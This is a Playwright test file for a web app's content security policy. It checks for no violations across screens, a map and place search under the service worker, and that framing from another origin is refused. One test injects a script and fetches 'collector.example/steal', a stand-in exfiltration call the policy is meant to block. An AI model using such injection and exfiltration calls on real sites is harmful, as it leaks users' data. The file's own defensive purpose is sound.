import type { Page } from '@playwright/test';
import { walkEveryScreen } from './support/every-screen.ts';
import { expect, test } from './support/test.ts';

/** Every content security policy violation on the page, across its navigations and reloads. */
async function recordViolations(page: Page): Promise<string[]> {
  const violations: string[] = [];
  await page.exposeFunction('reportPolicyViolation', (text: string) => violations.push(text));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { reportPolicyViolation: (text: string) => void })
        .reportPolicyViolation;
      report(
        `${event.effectiveDirective} refused ${event.blockedURI || 'inline'} ` +
          `(${event.sourceFile}:${event.lineNumber}) ${event.sample}`,
      );
    });
  });
  return violations;
}

/** Waits until the service worker answers for the page. */
async function underServiceWorker(page: Page): Promise<void> {
  await page.goto('/login');
  await page.evaluate(() => navigator.serviceWorker.ready.then(() => undefined));
  await page.reload();
  await expect
    .poll(() => page.evaluate(() => navigator.serviceWorker.controller?.scriptURL ?? ''))
    .toMatch(/\/ngsw-worker\.js$/);
}

for (const colorScheme of ['light', 'dark'] as const) {
  test.describe(`in ${colorScheme} mode`, () => {
    test.use({ colorScheme });

    test('every screen, the map and the place search run under the policy, served by the service worker, with no violation', async ({
      page,
      context,
    }) => {
      test.slow();
      const violations = await recordViolations(page);
      await context.grantPermissions(['geolocation']);
      await context.setGeolocation({ latitude: 40.16, longitude: -95.11 });
      // The offline copy answers every page below, and passes the back-end calls through: its
      // own policy (the header on ngsw-worker.js) must allow them, or signing in fails.
      await underServiceWorker(page);

      await walkEveryScreen(page, async (screen) => {
        expect(violations, `violations by ${screen.name}`).toEqual([]);
      });

      // The last screen is the locator: its map, a marker's text and the place search.
      const marker = page
        .getByRole('region', { name: 'Map' })
        .locator('img.leaflet-marker-icon[role="button"]');
      await marker.first().focus();
      await page.keyboard.press('Enter');
      await expect(page.locator('.leaflet-popup-content strong')).toBeVisible();
      await page.getByRole('combobox', { name: 'Search for a place' }).fill('gor');
      await page.getByRole('option', { name: 'Gorrin, KV, USA' }).click();
      await expect(page.locator('tbody tr').first()).toContainText('Gorrin');
      expect(violations, 'violations on the locator').toEqual([]);

      const served = await page.evaluate(() => navigator.serviceWorker.controller?.scriptURL);
      expect(served, 'the service worker still answers').toMatch(/\/ngsw-worker\.js$/);
      // It took the rewritten index.html as its manifest lists it, rather than giving up.
      const state = await page.evaluate(() => fetch('ngsw/state').then((answer) => answer.text()));
      expect(state).toContain('Driver state: NORMAL');
    });
  });
}

test('the policy refuses what it is there to refuse: an injected script, a foreign connection', async ({
  page,
}) => {
  const violations = await recordViolations(page);
  await page.goto('/login');
  await expect(page.getByRole('button', { name: 'Login', exact: true })).toBeVisible();
  await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'document.title = "injected"';
    document.head.append(script);
    await fetch('https://collector.example/steal').catch(() => undefined);
  });
  await expect
    .poll(() => violations.map((text) => text.split(' ')[0]))
    .toContain('script-src-elem');
  await expect.poll(() => violations.map((text) => text.split(' ')[0])).toContain('connect-src');
  expect(await page.title()).not.toBe('injected');
});

test('a page of another origin cannot show the app in a frame', async ({ page, baseURL }) => {
  const framing = (path: string) =>
    `<!doctype html><title>Framer</title><iframe src="${baseURL}${path}" title="app"></iframe>`;
  await page.route('http://framer.example/**', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: framing(new URL(route.request().url()).search ? '/login?stripped' : '/login'),
    }),
  );
  // The same answer with the header taken out, which the frame then shows: the header is what
  // keeps the app out.
  await page.route(`${baseURL}/login?stripped`, async (route) => {
    const answer = await route.fetch();
    const headers = answer.headers();
    delete headers['content-security-policy'];
    await route.fulfill({ response: answer, headers });
  });
  const app = page
    .frameLocator('iframe[title="app"]')
    .getByRole('button', { name: 'Login', exact: true });

  await page.goto('http://framer.example/');
  await expect
    .poll(() =>
      page
        .frames()
        .find((frame) => frame !== page.mainFrame())
        ?.url(),
    )
    .toMatch(/^chrome-error:/);
  await expect(app).toHaveCount(0);

  await page.goto('http://framer.example/?stripped');
  await expect(app).toBeVisible();
});
